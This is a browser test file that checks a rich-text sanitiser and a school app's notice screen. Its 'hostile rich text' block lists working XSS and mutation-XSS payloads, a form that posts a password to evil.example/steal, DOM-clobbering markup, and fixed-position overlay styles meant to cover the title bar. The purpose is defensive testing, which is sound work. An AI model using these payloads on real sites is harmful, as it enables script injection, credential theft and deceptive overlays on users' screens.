// Gateway rich text through the sanitiser in a real browser: the parser that matters for markup
// that changes when parsed again (happy-dom's loses elements under DOMPurify, so unit tests
// cannot judge it). Hostile markup leaves nothing that runs, ordinary rich text comes through
// whole, a value of the wrong type shows nothing rather than failing, and no inline style lifts
// a box out of the text over the screen's title bar.
import { fileURLToPath } from 'node:url';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { build, type Rollup } from 'vite';
import type { Browser, Page } from 'playwright-core';
import { launch, phone } from './phone';
import { firstChannel } from './gateway';

interface Fixture {
  richText(value: unknown): DocumentFragment;
  setRichText(el: Element, value: unknown): void;
  renderInto(el: HTMLElement, value: unknown): void;
}
declare global {
  interface Window {
    richTextFixture: Fixture;
    /** Called by every hostile payload that manages to run. */
    __pwned(n: number): void;
    __hits: number[];
  }
}

let browser: Browser;
let page: Page;

async function bundle(): Promise<string> {
  const entry = fileURLToPath(new URL('./fixtures/richtext.ts', import.meta.url));
  const out = await build({
    configFile: false,
    logLevel: 'silent',
    build: { write: false, minify: false, lib: { entry, formats: ['iife'], name: 'fixture', fileName: 'fixture' } },
  });
  const [first] = (Array.isArray(out) ? out : [out]) as Rollup.RollupOutput[];
  const chunk = first.output.find((o): o is Rollup.OutputChunk => o.type === 'chunk');
  if (!chunk) throw new Error('the fixture did not build');
  return chunk.code;
}

beforeAll(async () => {
  const code = await bundle();
  browser = await launch();
  page = await browser.newPage();
  await page.setContent('<!doctype html><html><head><meta charset="utf-8"></head><body></body></html>');
  await page.evaluate(() => {
    window.__hits = [];
    window.__pwned = (n) => window.__hits.push(n);
  });
  await page.addScriptTag({ content: code });
});
afterAll(async () => {
  await browser?.close();
});

/**
 * Puts each value into the live page through the sanitiser and reports, per value, what it left
 * that could run: elements that run or load code, event handlers, script addresses. The cleaned
 * markup is also parsed once more (inertly), as a later careless use of it would.
 */
function insert(values: unknown[]): Promise<Array<{ html: string; dangers: string[]; again: string[] }>> {
  return page.evaluate(async (list) => {
    const BAD_TAGS = /^(script|iframe|frame|frameset|object|embed|applet|base|meta|link|style|form)$/i;
    const URL_ATTRS = /^(href|src|action|formaction|xlink:href|data|background|poster|srcset|ping)$/i;
    const SCRIPT_URL = /^(javascript|vbscript|data:text\/html)/i;
    const dangers = (root: ParentNode): string[] => {
      const found: string[] = [];
      const walk = (node: ParentNode) => {
        for (const el of Array.from(node.querySelectorAll('*'))) {
          if (BAD_TAGS.test(el.localName)) found.push('<' + el.localName + '>');
          for (const a of Array.from(el.attributes)) {
            // eslint-disable-next-line no-control-regex
            const v = a.value.replace(/[\u0000-\u0020]/g, '');
            if (/^on/i.test(a.name)) found.push(a.name);
            else if (a.name === 'srcdoc') found.push('srcdoc');
            else if (URL_ATTRS.test(a.name) && SCRIPT_URL.test(v)) found.push(a.name + '=' + a.value);
          }
          if (el instanceof HTMLTemplateElement) walk(el.content);
        }
      };
      walk(root);
      return found;
    };
    const results = list.map((value) => {
      const out = document.createElement('div');
      document.body.append(out);
      window.richTextFixture.setRichText(out, value);
      const reparsed = document.createElement('template');
      reparsed.innerHTML = out.innerHTML;
      return { html: out.innerHTML, dangers: dangers(out), again: dangers(reparsed.content) };
    });
    // let whatever loads or fires on its own (pictures, focus, toggles) do so
    await Promise.all(Array.from(document.images, (img) => img.decode().catch(() => undefined)));
    await new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)));
    return results;
  }, values);
}

describe('hostile rich text', () => {
  const payloads: Array<[string, string]> = [
    ['a script element', '<script>top.__pwned(1)</script><p>正文</p>'],
    ['an error handler', '<img src="x" onerror="top.__pwned(2)">'],
    ['a script link', '<a href="javascript:top.__pwned(3)">点我</a>'],
    [
      'a disguised script link',
      '<a href=" JaVaScRiPt:top.__pwned(4)">a</a><a href="java&#x09;script:top.__pwned(4)">b</a>',
    ],
    ['an HTML data link', '<a href="data:text/html,&lt;script&gt;top.__pwned(5)&lt;/script&gt;">x</a>'],
    ['an SVG script link', '<svg><a xlink:href="javascript:top.__pwned(6)"><text x="1" y="9">x</text></a></svg>'],
    [
      'an SVG load handler',
      '<svg onload="top.__pwned(7)"><animate onbegin="top.__pwned(7)" attributeName="x" dur="1s">',
    ],
    ['math and style nesting', '<math><mtext><table><mglyph><style><img src=x onerror="top.__pwned(8)">'],
    [
      'forms nested across math',
      '<form><math><mtext></form><form><mglyph><style></math><img src onerror="top.__pwned(9)">',
    ],
    ['a noscript attribute breakout', '<noscript><p title="</noscript><img src=x onerror=top.__pwned(10)>">'],
    ['an SVG style breakout', '<svg></p><style><a id="</style><img src=1 onerror=top.__pwned(11)>">'],
    ['frames', '<iframe src="javascript:top.__pwned(12)"></iframe><iframe srcdoc="<script>top.__pwned(12)</script>">'],
    ['plug-ins', '<object data="javascript:top.__pwned(13)"></object><embed src="javascript:top.__pwned(13)">'],
    ['a toggle handler', '<details open ontoggle="top.__pwned(14)"><summary>s</summary></details>'],
    ['an autofocus handler', '<input autofocus onfocus="top.__pwned(15)">'],
    ['a template', '<template><script>top.__pwned(16)</script><img src=x onerror=top.__pwned(16)></template>'],
    [
      'document tags',
      '<base href="javascript:/"><meta http-equiv="refresh" content="0;url=javascript:top.__pwned(17)">',
    ],
    ['a comment breakout', '<!--><img src=x onerror=top.__pwned(18)>-->'],
    ['a style sheet', '<style>body{display:none}</style><p>样式</p>'],
    ['a form', '<form action="https://evil.example/steal"><input name="pw"><button>提交</button></form>'],
  ];

  it('leaves nothing that runs, also once the result is parsed again', async () => {
    const results = await insert(payloads.map(([, p]) => p));
    const left = payloads
      .map(([name], i) => ({ name, dangers: results[i].dangers, again: results[i].again }))
      .filter((r) => r.dangers.length > 0 || r.again.length > 0);
    expect(left).toEqual([]);
    expect(await page.evaluate(() => window.__hits)).toEqual([]);
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).toBe('block');
  });

  it('an element named like a document property does not replace it', async () => {
    await insert(['<img name="createElement" id="getElementById"><img name="body"><a id="location">x</a>']);
    const kinds = await page.evaluate(() => [
      typeof document.createElement,
      typeof document.getElementById,
      document.body.localName,
    ]);
    expect(kinds).toEqual(['function', 'function', 'body']);
  });
});

describe('ordinary rich text', () => {
  const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAAAAACw=';
  // what the gateway sends, what stays (the browser's own spelling of the markup)
  const cases: Array<[unknown, string]> = [
    [
      `<p style="color: rgb(204, 0, 0);">红字<b>粗</b><i>斜</i><br>下一行</p>`,
      `<p style="color: rgb(204, 0, 0);">红字<b>粗</b><i>斜</i><br>下一行</p>`,
    ],
    [
      `<a href="https://www.example.com/a?b=1&amp;c=2" title="说明">链接</a><img src="${PIXEL}" alt="图" width="20">`,
      `<a href="https://www.example.com/a?b=1&amp;c=2" title="说明">链接</a><img src="${PIXEL}" alt="图" width="20">`,
    ],
    [
      '<ul><li>一</li><li>二</li></ul><table><tr><td>格</td></tr></table>',
      '<ul><li>一</li><li>二</li></ul><table><tbody><tr><td>格</td></tr></tbody></table>',
    ],
    ['&lt;script&gt;只是文字&lt;/script&gt;', '&lt;script&gt;只是文字&lt;/script&gt;'],
    ['<p>未闭合', '<p>未闭合</p>'],
    ['', ''],
    [null, ''],
    [undefined, ''],
    [42, '42'],
    [Number.NaN, ''],
    [true, ''],
    [{ html: '<b>x</b>' }, ''],
    [['<b>x</b>'], ''],
  ];

  it('comes through whole; a number shows its digits, anything else not text shows nothing', async () => {
    const results = await insert(cases.map(([v]) => v));
    expect(results.map((r) => r.html)).toEqual(cases.map(([, want]) => want));
  });

  it('renders inside a lit-html template, and a new value replaces the old one', async () => {
    const html = await page.evaluate(() => {
      const el = document.createElement('section');
      document.body.append(el);
      // without lit-html's own markers
      const shown = () => el.querySelector('.rt')?.innerHTML.replace(/<!--[^]*?-->/g, '');
      window.richTextFixture.renderInto(el, '<p>第一<img src=x onerror="top.__pwned(20)"></p>');
      const first = shown();
      window.richTextFixture.renderInto(el, '<p>第二</p>');
      return [first, shown(), el.querySelectorAll('.rt').length];
    });
    expect(html).toEqual(['<p>第一<img src="x"></p>', '<p>第二</p>', 1]);
  });
});

describe('styles that would lift a box out of the text', () => {
  // the style given, and the properties it keeps in the browser's order; null: the attribute goes;
  // "same": the attribute stays as it was written
  const cases: Array<[string, string, string[] | null | 'same']> = [
    [
      'a fixed cover over the whole screen',
      'position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background-color:#fff',
      ['top', 'left', 'background-color'],
    ],
    ['an absolute box pulled over the bar', 'position:absolute;top:-60px;width:100%;color:red', ['top', 'color']],
    ['a sticky box', 'position:sticky;top:0;color:red', ['top', 'color']],
    ['a position and a stacking order only', 'position:fixed;z-index:1', null],
    ['a position from a variable', '--p:fixed;position:var(--p)', ['--p']],
    ['an inherited position', 'position:inherit', null],
    ['a stacking order alone', 'z-index:2;color:blue', ['color']],
    [
      'viewport sizes in the flow',
      'width:100vw;min-height:100dvh;height:calc(50vh + 10px);margin-top:4px',
      ['margin-top'],
    ],
    [
      'capitals, an escape and a comment',
      'POSITION:FIXED;Z-INDEX:5;posit\\ion:absolute;position/**/:fixed;color:red',
      ['color'],
    ],
    ['a whole width in the flow, relative', 'position:relative;width:100%;height:40px;color:red', 'same'],
    ['text styles only', 'color: rgb(204, 0, 0); font-size: 14px;', 'same'],
  ];

  it('takes out what lifts or stacks a box, and keeps every other style', async () => {
    const left = await page.evaluate(
      (styles) => {
        return styles.map((style) => {
          const out = document.createElement('div');
          const box = document.createElement('div');
          box.setAttribute('style', style);
          window.richTextFixture.setRichText(out, box.outerHTML);
          const el = out.firstElementChild as HTMLElement;
          const attr = el.getAttribute('style');
          return attr === null ? null : attr === style ? 'same' : Array.from(el.style);
        });
      },
      cases.map(([, style]) => style),
    );
    expect(Object.fromEntries(cases.map(([name], i) => [name, left[i]]))).toEqual(
      Object.fromEntries(cases.map(([name, , kept]) => [name, kept])),
    );
  });
});

describe('a hostile notice in the app', () => {
  const COVER =
    '<div class="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;' +
    'background-color:#fff">点此领取</div><p style="position:absolute;top:0;width:100%;z-index:10">通知</p>';

  it('cannot lie over the title bar: a tap on the back arrow goes back', async () => {
    const p = await phone(browser, { storage: await firstChannel() });
    await p.page.route('**/edu-gateway/cms/noticeDetail', (r) =>
      r.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          code: '000',
          message: '',
          data: { title: '通知', createtime: '2024-05-01', author: '教务处', content: COVER },
        }),
      }),
    );
    await p.open('index');
    await p.page.waitForSelector('.notice-row');
    await p.page.locator('.notice-row').first().tap();
    await p.page.waitForURL((u) => u.pathname === '/user/noticedetail');
    await p.page.waitForSelector('.nd-content .cover');
    const arrow = (await p.page.locator('.nd .back-arrow').boundingBox())!;
    // a finger where the arrow is, whatever lies on top of it there
    await p.page.touchscreen.tap(arrow.x + arrow.width / 2, arrow.y + arrow.height / 2);
    await p.page.waitForURL((u) => u.pathname === '/index', { timeout: 5000 });
    await p.page.waitForSelector('.notice-row');
    expect(p.errors).toEqual([]);
    await p.context.close();
  });
});
